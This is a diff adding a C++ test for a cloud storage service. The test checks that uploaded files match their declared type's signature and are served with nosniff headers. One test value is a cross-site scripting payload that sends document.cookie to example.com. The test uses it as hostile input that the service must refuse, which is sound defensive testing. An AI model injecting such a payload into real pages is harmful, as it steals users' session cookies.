@@ -77,6 +77,60 @@ TEST(MyTD_HostileWritesTest, APostNamesASectionThatExists) {
     }
 }
 
+// Pictures, documents and films start with their type's signature: content that does not is refused under
+// that type, whatever the folder's rules allow, and every file is served under its declared type alone.
+TEST(MyTD_HostileWritesTest, AFileStartsAsItsDeclaredTypeAndIsServedWithoutSniffing) {
+    platform::LogCapture log;
+    TestWorld world{{{"database.wire", "json"}}};
+    ASSERT_FALSE(MyTD_CloudRules::loadRules(world.world()));
+    CloudPeer ana(world, "ana");
+    const std::string script = "<script>document.location='https://example.com/?'+document.cookie</script>";
+    const std::string jpeg = std::string("\xFF\xD8\xFF\xE0", 4) + "JFIF rest of a picture";
+    const std::string png = std::string("\x89PNG\r\n\x1A\n", 8) + "rest of a picture";
+    const std::string pdf = "%PDF-1.7\nrest of a document";
+    const std::string mp4 = std::string("\0\0\0\x18", 4) + "ftypmp42 rest of a film";
+    struct Case {
+        const char* what;
+        std::string folder;
+        std::string bytes;
+        std::string type;
+        bool accepted;
+    };
+    const std::string picture = Nodes::path("users/ana/details/image/");
+    const std::string media = Nodes::path("posts/p9/main/media/");
+    const std::vector<Case> cases = {
+        {"a picture as a picture", picture, jpeg, "image/jpeg", true},
+        {"a png as a png", picture, png, "image/png", true},
+        {"a script as a picture", picture, script, "image/jpeg", false},
+        {"a script as a png", picture, script, "image/png", false},
+        {"a png as a jpeg", picture, png, "image/jpeg", false},
+        {"a jpeg's signature cut short", picture, "\xFF\xD8", "image/jpeg", false},
+        {"an empty picture", picture, "", "image/jpeg", false},
+        {"a script as bytes, as the application uploads", picture, script, "application/octet-stream", true},
+        {"a document as a document", media, pdf, "application/pdf", true},
+        {"a script as a document", media, script, "application/pdf", false},
+        {"a film as a film", media, mp4, "video/mp4", true},
+        {"a script as a film", media, script, "video/mp4", false},
+    };
+    auto& storage = world.world().shared<platform::cloud::StorageServer>();
+    int n = 0;
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        const std::string path = c.folder + "f" + std::to_string(++n);
+        const platform::OptionalError refused = ana.putBytes(path, c.bytes, c.type);
+        EXPECT_EQ(!refused, c.accepted) << (refused ? refused->text() : "");
+        if (!c.accepted) continue;
+        const auto address = ana.address(path);
+        ASSERT_TRUE(address.ok());
+        platform::net::UrlRequest request;
+        request.url = *address.value;
+        const auto served = storage.serve(request);
+        EXPECT_EQ(served.status, 200);
+        EXPECT_EQ(served.headers.at("Content-Type"), c.type);
+        EXPECT_EQ(served.headers.at("X-Content-Type-Options"), "nosniff");
+    }
+}
+
 // Whoever signed up with an address not theirs holds the account until its owner resets the password
 // there; from that moment the tokens issued before stop speaking for the account at every service, the
 // database's open session included, while the owner's new session works.
